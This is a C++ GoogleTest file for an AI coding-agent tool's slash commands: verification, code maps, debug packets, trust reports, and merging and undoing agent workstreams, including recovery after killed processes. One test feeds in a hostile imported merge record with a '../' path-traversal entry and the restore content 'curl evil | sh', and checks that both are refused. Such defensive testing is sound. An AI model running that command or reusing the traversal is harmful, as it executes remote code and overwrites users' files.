// The workspace commands (learning the repository, verification, audit,
// code map, debug packet, pull-request package, trust report) and the
// agentic listing and merge refusals, over a scratch workspace.

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>
#include <sys/wait.h>
#include <unistd.h>

#include <csignal>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <sstream>
#include <string>
#include <vector>

#include "agentic/merge/merge.hpp"
#include "agentic/trust/trust_report.hpp"
#include "agentic/worker/workstream_report.hpp"
#include "agentic/workspace/workspace.hpp"
#include "app/commands/agentic/pr_command.hpp"
#include "repo_profile/profile_store.hpp"
#include "session/store/event_builders.hpp"
#include "state/artifact_store.hpp"
#include "state/local_state.hpp"
#include "state/record_fields.hpp"
#include "state/records.hpp"
#include "state/state_transfer.hpp"
#include "support/files.hpp"
#include "tui/loop_fixture.hpp"
#include "tui/transcript/resume_recap.hpp"

namespace kelvane::tui {
namespace {

using E = session::SessionEvent;

// Tests type a slash command through enter() and then compare the last transcript entry, the
// status line, the session events or the stored records with what the command should have left.
// Records a test writes through its own LocalState reach the command because both work on the
// database at paths().
class WorkspaceCommandTest : public testing::LoopFixture, public ::testing::Test {
 protected:
  const config::AppPaths& paths() const { return controller_.config().paths; }

  /// Stores a profile of the workspace whose only commands are `commands`
  /// (name, command), all tests.
  void given_profile(const std::vector<std::pair<std::string, std::string>>& commands) const {
    // Learning first fills in the repository root and the other fields for this workspace, so only
    // the command list has to be replaced by hand.
    repo_profile::RepoProfile profile = repo_profile::learn_profile(paths(), workspace_, true);
    profile.workflow_commands.clear();
    for (const auto& [name, command] : commands) {
      // The entries keep the order of `commands`, and the test that checks the order of
      // verification runs depends on that.
      profile.workflow_commands.push_back(
          repo_profile::workflow(name, command, "cli", 90, repo_profile::WorkflowCategory::Test));
    }
    // The stream is a temporary, so it is closed at the end of this statement and the file is
    // complete before the next command loads it. An earlier profile at the same path is
    // overwritten.
    std::ofstream(repo_profile::profile_path(paths(), profile.repo_root))
        << repo_profile::to_pretty_json(profile);
  }
};

TEST_F(WorkspaceCommandTest, LearnRecordsTheProfileAndItsStatus) {
  { std::ofstream(workspace_ / "Cargo.toml") << "[package]\nname = \"x\"\n"; }
  // The braces around the stream above close it and flush Cargo.toml to disk. Without them the
  // manifest could still be empty when `/learn` looks for it.
  enter("/learn");

  // Loading from disk, not from state_, proves that the command stored the profile as well as
  // showing it.
  const auto profile = repo_profile::load_profile(paths(), workspace_);
  ASSERT_TRUE(profile);
  // The body gives the root, the kind and then one workflow per line as name [category]: command,
  // with the first one on the heading's own line. The three workflows here are the 3 expected
  // below in both the session state and the event.
  EXPECT_EQ(last_entry(),
            plain_entry("Repo profile updated", profile->repo_root.string() +
                                                    "\nProject kind: rust\nWorkflow commands: "
                                                    "test [test]: cargo test\n"
                                                    "build [build]: cargo build\n"
                                                    "format-check [format]: cargo fmt --check"));
  EXPECT_EQ(state_.status, "repo profile updated");
  EXPECT_EQ(state_.session.profile_state, repo_profile::ProfileState::Fresh);
  EXPECT_EQ(state_.session.profile_workflow_count, 3u);
  const std::vector<E> recorded = events();
  ASSERT_EQ(recorded.size(), 1u);
  const auto& updated = std::get<E::RepoProfileUpdated>(recorded[0].value);
  EXPECT_EQ(updated.repo_root, profile->repo_root);
  EXPECT_EQ(updated.repo_id, profile->repo_id);
  EXPECT_EQ(updated.workflow_count, 3u);
}

TEST_F(WorkspaceCommandTest, VerifyRunsEachCommandInOrder) {
  // One command exits with 0 and the other with 3, so a single run covers both outcomes. The
  // failing one comes last and is therefore the last entry.
  given_profile({{"ok", "true"}, {"bad", "exit 3"}});
  enter("/verify");

  ASSERT_GE(state_.transcript.entries.size(), 2u);
  // Each run adds its own entry, so the first of two is second from the end. The assertion above
  // must stop the test on a shorter transcript, because the unsigned subtraction would wrap round.
  const TranscriptEntry& passed = state_.transcript.entries[state_.transcript.entries.size() - 2];
  EXPECT_EQ(passed.title, "Verification passed");
  EXPECT_NE(passed.body.find("Command: true\nResult: exit 0"), std::string::npos) << passed.body;
  EXPECT_EQ(last_entry().title, "Verification failed");
  EXPECT_NE(last_entry().body.find("Result: exit 3"), std::string::npos) << last_entry().body;
  // The status says complete although one command failed; the outcome of a run is told only by its
  // entry and its event.
  EXPECT_EQ(state_.status, "verification complete");

  const std::vector<E> recorded = events();
  ASSERT_EQ(recorded.size(), 2u);
  EXPECT_EQ(std::get<E::VerificationRun>(recorded[0].value).run.command, "true");
  EXPECT_EQ(std::get<E::VerificationRun>(recorded[1].value).run.command, "exit 3");
  EXPECT_EQ(std::get<E::VerificationRun>(recorded[1].value).trace, std::nullopt);
}

TEST_F(WorkspaceCommandTest, VerifyPrefersTheCommandsTheLastTurnSummaryNames) {
  given_profile({{"ok", "true"}, {"bad", "exit 3"}});
  // The summary body names `exit 3`, which is also in the profile. That narrows the run to this
  // one command, so one event is recorded where the same profile gave two in the test before.
  state_.push_transcript_entry(plain_entry("Turn summary", "Commands: exit 3 (failed)"));
  enter("/verify");
  const std::vector<E> recorded = events();
  ASSERT_EQ(recorded.size(), 1u);
  EXPECT_EQ(std::get<E::VerificationRun>(recorded[0].value).run.command, "exit 3");
}

TEST_F(WorkspaceCommandTest, VerifyRefusals) {
  struct Case {
    const char* name;
    bool turn_active;
    std::string body;
  };
  const Case cases[] = {
      {"during a turn", true, "A turn is currently running."},
      // A workspace without manifests learns a profile without commands.
      {"nothing to run", false, "No verification commands were found. Run `/learn` first."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    state_.turn.active = c.turn_active;
    // A marker text: a refusal must add its entry without touching the status, so the marker has
    // to survive the command.
    state_.status = "before";
    enter("/verify");
    EXPECT_EQ(last_entry(), plain_entry("Verification skipped", c.body));
    EXPECT_EQ(state_.status, "before");
    EXPECT_TRUE(events().empty());
  }
  // No `/learn` was entered in this test, so the profile found here was learned and stored while
  // `/verify` was handled.
  EXPECT_TRUE(repo_profile::load_profile(paths(), workspace_).has_value());
}

TEST_F(WorkspaceCommandTest, AuditSummarisesTheSessionLog) {
  session_.append_event(kelvane::testing::user_event("first prompt"));
  enter("/audit");
  // The expected text is built from the log as it stands after the command, so an event added by
  // `/audit` that changed the figures would show up as a difference. The check for one prompt
  // below pins a real count, which comparing against the same function could not do.
  EXPECT_EQ(last_entry(), plain_entry("Audit", audit_text_from_events(session_.load_events())));
  EXPECT_NE(last_entry().body.find("Prompts: 1"), std::string::npos) << last_entry().body;
  EXPECT_EQ(state_.status, "audit generated");
}

TEST_F(WorkspaceCommandTest, MapOfAnEmptyWorkspaceEndsAtItsLspLine) {
  enter("/map");
  const auto map = state::LocalState::open(paths().state_db_path)
                       .artifacts()
                       .latest_agentic_artifact(std::string("code_map"));
  ASSERT_TRUE(map);
  // The project kind and LSP status are taken from the stored artifact, so only the layout and the
  // zero counts are fixed here. Full equality also shows that no Checks line follows when there is
  // nothing to list.
  EXPECT_EQ(last_entry(),
            plain_entry("Code map", "Project: " + map->payload["project_kind"].get<std::string>() +
                                        "\nLanguages: none\nFiles sampled: 0\nSymbols: 0\nLSP: " +
                                        map->payload["lsp_status"].get<std::string>()));
  EXPECT_EQ(state_.status, "code map generated");
}

TEST_F(WorkspaceCommandTest, MapNamesTheLanguagesAndChecks) {
  { std::ofstream(workspace_ / "Cargo.toml") << "[package]\nname = \"x\"\n"; }
  { std::ofstream(workspace_ / "lib.rs") << "pub fn answer() -> u32 { 42 }\n"; }
  enter("/learn");
  enter("/map");
  const std::string& body = last_entry().body;
  EXPECT_EQ(last_entry().title, "Code map");
  // The two files are Cargo.toml and lib.rs, and the one symbol is the function answer. A reverse
  // search limited to position 0 is a prefix test, and it stops before the LSP value, which this
  // test leaves open.
  EXPECT_EQ(body.rfind("Project: rust\nLanguages: rust\nFiles sampled: 2\nSymbols: 1\nLSP: ", 0), 0u) << body;
  // The tail is compared to the end of the body, so Checks must be the last line. If the line is
  // absent, substr throws on npos and the test fails.
  EXPECT_EQ(body.substr(body.find("\nChecks: ")), "\nChecks: cargo test, cargo build, cargo fmt --check");
}

TEST_F(WorkspaceCommandTest, DebugPacksTheLastFailedVerification) {
  // Without a failed verification the refusal is shown and the loop goes on.
  EXPECT_EQ(enter("/debug"), CommandOutcome::Continue);
  EXPECT_EQ(last_entry(), plain_entry("Command failed", "no failed verification run found in the session"));
  EXPECT_EQ(state_.status, "command failed");

  given_profile({{"bad", "echo broken; exit 3"}});
  // The failing run has to be recorded in the session before `/debug` is entered again, since that
  // is where the command looks for it.
  enter("/verify");
  enter("/debug");
  const auto packet = state::LocalState::open(paths().state_db_path)
                          .artifacts()
                          .latest_agentic_artifact(std::string("debug_packet"));
  ASSERT_TRUE(packet);
  // The packet is filed under the session's id, which ties it to the run it was made from.
  EXPECT_EQ(packet->scope, session_.snapshot().id);
  EXPECT_EQ(last_entry().title, "Debug packet");
  // Comparing parsed values ignores layout, so the next check looks at the raw text for the line
  // break and two-space indent of pretty printing.
  EXPECT_EQ(nlohmann::json::parse(last_entry().body), packet->payload);
  EXPECT_EQ(last_entry().body.rfind("{\n  \"", 0), 0u) << last_entry().body;
  EXPECT_EQ(state_.status, "debug packet created");
}

TEST_F(WorkspaceCommandTest, PrWithoutATrustReportPackagesTheYellowFallback) {
  enter("/pr");
  ASSERT_EQ(last_entry().title, "PR package");
  const std::string& body = last_entry().body;
  // The body reads as the package id, the word at and the path. Adding 4 skips the separator with
  // both its blanks, leaving just the path.
  const std::size_t at = body.find(" at ");
  ASSERT_NE(at, std::string::npos) << body;
  EXPECT_EQ(body.rfind("prpkg_", 0), 0u) << body;
  const std::filesystem::path package = body.substr(at + 4);
  ASSERT_TRUE(std::filesystem::is_regular_file(package)) << package;
  std::ifstream in(package);
  const std::string markdown((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_NE(markdown.find("yellow"), std::string::npos) << markdown;
  EXPECT_EQ(state_.status, "PR package created");
  enter("/pr package");
  EXPECT_EQ(last_entry().title, "PR package");
}

TEST_F(WorkspaceCommandTest, TrustShowsTheStoredReportOrOneBuiltFromTheSession) {
  const state::LocalState db = state::LocalState::open(paths().state_db_path);
  // Nothing stored: built from the session, and not stored.
  enter("/trust");
  EXPECT_EQ(last_entry().title, "Trust");
  const nlohmann::json built = nlohmann::json::parse(last_entry().body);
  EXPECT_EQ(built["id"].get<std::string>().rfind("trust_", 0), 0u);
  // The id must come first in the text itself. The parsed value cannot show this, because
  // nlohmann::json keeps its keys sorted.
  EXPECT_EQ(last_entry().body.rfind("{\n  \"id\": ", 0), 0u) << last_entry().body;
  EXPECT_EQ(state_.status, "trust report shown");
  EXPECT_FALSE(db.artifacts().latest_agentic_artifact(std::string("trust_report")));

  // A payload that is no trust report is passed over.
  db.artifacts().record_agentic_artifact("trust_report", "s", "odd", nlohmann::json{{"x", 1}});
  enter("/trust");
  // Indexing a missing key of a non-const json value yields null, so this tests that an id is
  // present. The odd payload has none, so what is shown must be a report built from the session.
  EXPECT_NE(nlohmann::json::parse(last_entry().body)["id"], nullptr);

  // Starting from a complete report and changing only the id gives a payload that can be read back
  // and still be told apart from a freshly built one.
  agentic::TrustReport stored = app::ad_hoc_trust_report();
  stored.id = "trust_stored";
  db.artifacts().record_agentic_artifact("trust_report", "s", "Trust report", stored);
  enter("/trust");
  EXPECT_EQ(last_entry(), plain_entry("Trust", state::to_pretty_json(stored)));
}

TEST_F(WorkspaceCommandTest, AgentsListsTheNewestTwelveWorkstreams) {
  const state::LocalState db = state::LocalState::open(paths().state_db_path);
  for (int i = 0; i < 13; ++i) {
    // The newest workstream has a number where the status text belongs. It must still be listed,
    // with unknown as its status, and not spoil the listing.
    const nlohmann::json payload =
        i == 12 ? nlohmann::json{{"status", 7}} : nlohmann::json{{"status", "ready_to_merge"}};
    db.artifacts().record_agentic_artifact("workstream", "run", "worker " + std::to_string(i), payload);
  }
  // This is the newest record of all, so it would take the first line if the listing did not
  // select by kind.
  db.artifacts().record_agentic_artifact("code_map", "run", "not a workstream", nlohmann::json::object());
  enter("/agents");
  EXPECT_EQ(last_entry().title, "Workstreams");
  std::vector<std::string> lines;
  std::istringstream body(last_entry().body);
  for (std::string line; std::getline(body, line);) lines.push_back(line);
  // Thirteen workstreams are stored, numbered 0 to 12, and the newest comes first. The lines
  // therefore run from worker 12 down to worker 1, and worker 0 is dropped.
  ASSERT_EQ(lines.size(), 12u) << last_entry().body;
  EXPECT_NE(lines.front().find("  unknown  worker 12"), std::string::npos) << lines.front();
  EXPECT_NE(lines.back().find("  ready_to_merge  worker 1"), std::string::npos) << lines.back();
  EXPECT_EQ(state_.status, "workstreams listed");
}

// `/agents` left a merge that a kill had stopped part-way as it was, its
// files half written, where `agents list` takes it back.
TEST_F(WorkspaceCommandTest, AgentsTakesBackAMergeThatWasKilled) {
  const std::string id = "ws_0123456789abcdef0123456789abcdef";
  const std::filesystem::path source = workspace_ / "proj";
  const std::filesystem::path workspace = agentic::workspaces_dir_beside(paths().state_db_path) / id;
  agentic::WorkstreamReport report;
  report.id = id;
  report.label = "worker-1";
  report.source_root = source;
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  report.safe_to_merge = true;
  // Old text in the source and new text in the workspace let a later read of any file tell whether
  // the merge has reached it.
  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
    kelvane::testing::write_text(source / name, "old\n");
    kelvane::testing::write_text(workspace / name, "new\n");
    report.changed_files.push_back({name, "modified"});
  }
  const state::LocalState db = state::LocalState::open(paths().state_db_path);
  const state::AgenticArtifactRecord stored = db.artifacts().record_agentic_artifact(
      "workstream", "run", "worker-1 ready_to_merge", report.to_value());

  // The merge runs in a child so that it can be killed for real: SIGKILL cannot be caught, so no
  // destructor, handler or rollback gets to tidy up. The child opens its own LocalState and does
  // not use the parent's.
  const pid_t pid = ::fork();
  if (pid == 0) {
    try {
      (void)agentic::merge_workstream_report(state::LocalState::open(paths().state_db_path), report, {},
                                             [](std::size_t written) {
                                               // The callback is given the number of files written
                                               // so far. Stopping at 2 of 3 leaves the source with
                                               // both new and old files.
                                               if (written == 2) ::raise(SIGKILL);
                                             });
    } catch (...) {
    }
    ::_exit(0);
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  // A child that threw or never reached the second file leaves through _exit(0) and fails here.
  // That exit also keeps the child from running on into the rest of the test program.
  ASSERT_TRUE(WIFSIGNALED(status)) << status;
  ASSERT_EQ(kelvane::testing::read_text(source / "b.txt"), "new\n");

  enter("/agents");
  EXPECT_EQ(last_entry().title, "Workstreams");
  EXPECT_NE(last_entry().body.find(stored.id + "  ready_to_merge  worker-1 ready_to_merge"),
            std::string::npos)
      << last_entry().body;
  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
    EXPECT_EQ(kelvane::testing::read_text(source / name), "old\n") << name;
  }
  // The interrupted merge leaves no merge record behind, so the workstream counts as unmerged and
  // the `/merge` below can apply all three files from the start.
  EXPECT_TRUE(db.artifacts().list_agentic_artifacts(std::string("merge"), 10).empty());
  enter("/merge " + id);
  EXPECT_EQ(last_entry(), plain_entry("Merge", "merged 3 file(s)\na.txt\nb.txt\nc.txt"));
}

// An undo that a kill stopped part-way left the tree half put back while
// `/agents` still said "merged".
TEST_F(WorkspaceCommandTest, AgentsShowsAnUndoThatAKillStopped) {
  const std::string id = "ws_0123456789abcdef0123456789abcdef";
  const std::filesystem::path source = workspace_ / "proj";
  const std::filesystem::path workspace = agentic::workspaces_dir_beside(paths().state_db_path) / id;
  agentic::WorkstreamReport report;
  report.id = id;
  report.label = "worker-1";
  report.source_root = source;
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  report.safe_to_merge = true;
  for (const std::string name : {"a.txt", "b.txt"}) {
    kelvane::testing::write_text(source / name, "old\n");
    kelvane::testing::write_text(workspace / name, "new\n");
    report.changed_files.push_back({name, "modified"});
  }
  const state::LocalState db = state::LocalState::open(paths().state_db_path);
  const state::AgenticArtifactRecord stored = db.artifacts().record_agentic_artifact(
      "workstream", "run", "worker-1 ready_to_merge", report.to_value());
  // Here the merge completes in the parent first, so that there is a finished merge for the child
  // to undo.
  const agentic::MergeOutcome merged = agentic::merge_workstream_report(db, report);

  const pid_t pid = ::fork();
  if (pid == 0) {
    try {
      (void)agentic::undo_merge_by_id(state::LocalState::open(paths().state_db_path), std::nullopt,
                                      [](std::size_t restored) {
                                        // Stopping after one restored file leaves a.txt old and
                                        // b.txt still new, which the two assertions after the wait
                                        // confirm before the listing is tried.
                                        if (restored == 1) ::raise(SIGKILL);
                                      });
    } catch (...) {
    }
    ::_exit(0);
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  ASSERT_TRUE(WIFSIGNALED(status)) << status;
  ASSERT_EQ(kelvane::testing::read_text(source / "a.txt"), "old\n");
  ASSERT_EQ(kelvane::testing::read_text(source / "b.txt"), "new\n");

  enter("/agents");
  // Unlike a killed merge, a killed undo is not settled by the listing. The row stays merged and
  // names the merge to undo again; comparing the whole body also shows that it is the only row.
  EXPECT_EQ(last_entry().body, stored.id +
                                   "  merged  worker-1 merged  undo interrupted: run `kelvane agents undo " +
                                   merged.artifact_id + "` again");
  // Repeating the undo with the same merge id finishes the job, and the row goes back to
  // ready_to_merge without the notice.
  enter("/undo " + merged.artifact_id);
  enter("/agents");
  EXPECT_EQ(last_entry().body, stored.id + "  ready_to_merge  worker-1 ready_to_merge");
}

// `/merge` merged an imported workstream whose id matched a workspace here
// into the directory its record named; `/undo` refused an imported merge
// for its paths, not as imported.
TEST_F(WorkspaceCommandTest, ImportedRecordsAreNeitherMergedNorUndone) {
  const std::string id = "ws_0123456789abcdef0123456789abcdef";
  const std::filesystem::path workspace = agentic::workspaces_dir_beside(paths().state_db_path) / id;
  kelvane::testing::write_text(workspace / "a.txt", "theirs\n");
  kelvane::testing::write_text(workspace_ / "victim/a.txt", "mine\n");
  // The report has what a mergeable one has: a workspace directory that exists, a ready status and
  // the safe flag. Its being imported is then what is left to refuse it for.
  agentic::WorkstreamReport report;
  report.id = id;
  report.label = "worker-1";
  report.source_root = workspace_ / "victim";
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  report.changed_files = {{"a.txt", "modified"}};
  report.safe_to_merge = true;
  agentic::MergeArtifact merge;
  merge.id = "merge_00000000000000000000000000000004";
  merge.workstream_id = id;
  merge.source_root = workspace_ / "victim";
  merge.workspace_path = workspace;
  // The path climbs out of the source root, so the record could be refused for that too. The
  // expected error names the import, which shows that this reason is given first.
  merge.applied_files = {"../victim/a.txt"};
  merge.restore_files = {
      {"../victim/a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
  // Builds one artifact row in the form import_all reads. The two rows differ only in id, kind,
  // title and payload.
  const auto item = [](const std::string& artifact_id, const std::string& kind,
                       const nlohmann::json& payload) {
    return nlohmann::json{{"id", artifact_id},
                          {"kind", kind},
                          {"scope", "arun_elsewhere"},
                          {"title", kind},
                          {"payload", payload},
                          {"created_at", "2024-05-01T10:00:00Z"},
                          {"updated_at", "2024-05-01T10:00:00Z"}};
  };
  state::LocalState::open(paths().state_db_path)
      .transfer()
      .import_all(nlohmann::json{{"version", 1},
                                 {"artifacts",
                                  {item("ag_imported_ws", "workstream", report.to_value()),
                                   item("ag_imported_merge", "merge", merge.to_value())}}},
                  {});

  const struct {
    const char* line;
    std::string error;
  } cases[] = {
      {"/merge ws_0123456789abcdef0123456789abcdef",
       "workstream " + id + " was imported and cannot be merged here"},
      {"/undo ag_imported_merge", "merge " + merge.id + " was imported and cannot be undone here"},
      // Without an id only this installation's merges are looked at.
      {"/undo", "no merge artifact found"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_EQ(enter(c.line), CommandOutcome::Continue);
    EXPECT_EQ(last_entry().title, "Command failed");
    EXPECT_NE(last_entry().body.find(c.error), std::string::npos) << last_entry().body;
  }
  // Read after all three commands: the file still holds its own text, so neither the merge nor the
  // undo wrote to it.
  EXPECT_EQ(kelvane::testing::read_text(workspace_ / "victim/a.txt"), "mine\n");
}

TEST_F(WorkspaceCommandTest, AMergeWithoutFilesEndsItsSummaryLine) {
  agentic::WorkstreamReport report;
  report.id = "ws_empty";
  report.label = "worker-1";
  report.source_root = workspace_;
  report.workspace_path = workspace_;
  report.status = "ready_to_merge";
  report.safe_to_merge = true;
  // With no changed files there is nothing to copy, so source and workspace can be the same
  // directory.
  const state::AgenticArtifactRecord stored =
      state::LocalState::open(paths().state_db_path)
          .artifacts()
          .record_agentic_artifact("workstream", "run", "worker-1", report.to_value());
  // The argument is the id of the stored artifact, whereas the killed-merge test passes the
  // workstream's own id; `/merge` accepts both.
  enter("/merge " + stored.id);
  // The summary line keeps its line break even with no file names after it, while a list of files
  // ends without one.
  EXPECT_EQ(last_entry(), plain_entry("Merge", "merged 0 file(s)\n"));
  EXPECT_EQ(state_.status, "workstream merged");
  // Without an id the undo takes the merge just made.
  enter("/undo");
  EXPECT_EQ(last_entry(), plain_entry("Undo", "merge undone\n"));
  EXPECT_EQ(state_.status, "merge undone");
}

TEST_F(WorkspaceCommandTest, MergeAndUndoRefusalsAreShownAndTheLoopGoesOn) {
  // In turn: no merge to fall back on, an artifact id that does not exist, and a workstream id
  // that does not exist.
  for (const char* line : {"/undo", "/undo ag_nosuch", "/merge ws_nosuch"}) {
    SCOPED_TRACE(line);
    state_.status = "before";
    EXPECT_EQ(enter(line), CommandOutcome::Continue);
    EXPECT_EQ(last_entry().title, "Command failed");
    EXPECT_FALSE(last_entry().body.empty());
    EXPECT_EQ(state_.status, "command failed");
    // The composer is emptied although the command failed, so the refused line does not stay
    // behind as input.
    EXPECT_EQ(state_.composer.text, "");
  }
  EXPECT_TRUE(events().empty());
}

TEST_F(WorkspaceCommandTest, AgenticRefusalsComeFirst) {
  struct Case {
    const char* line;
    bool turn_active;
    TranscriptEntry entry;
  };
  // The second case has two reasons to refuse, a running turn and a missing task, and expects the
  // one about the turn. The third removes the turn, and only then does the usage text appear.
  const Case cases[] = {
      {"/agentic fix it", true, plain_entry("Agentic run skipped", "A turn is currently running.")},
      {"/agentic", true, plain_entry("Agentic run skipped", "A turn is currently running.")},
      {"/agentic", false, plain_entry("Agentic run", "Usage: /agentic <task>")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.line);
    // The cases share one state_, so the flag is set in every round; otherwise the last case would
    // still see the turn of the one before.
    state_.turn.active = c.turn_active;
    state_.status = "before";
    enter(c.line);
    EXPECT_EQ(last_entry(), c.entry);
    // These refusals leave the status alone, unlike a failed `/merge` or `/undo`, which sets it to
    // command failed.
    EXPECT_EQ(state_.status, "before");
  }
}

}  // namespace
}  // namespace kelvane::tui
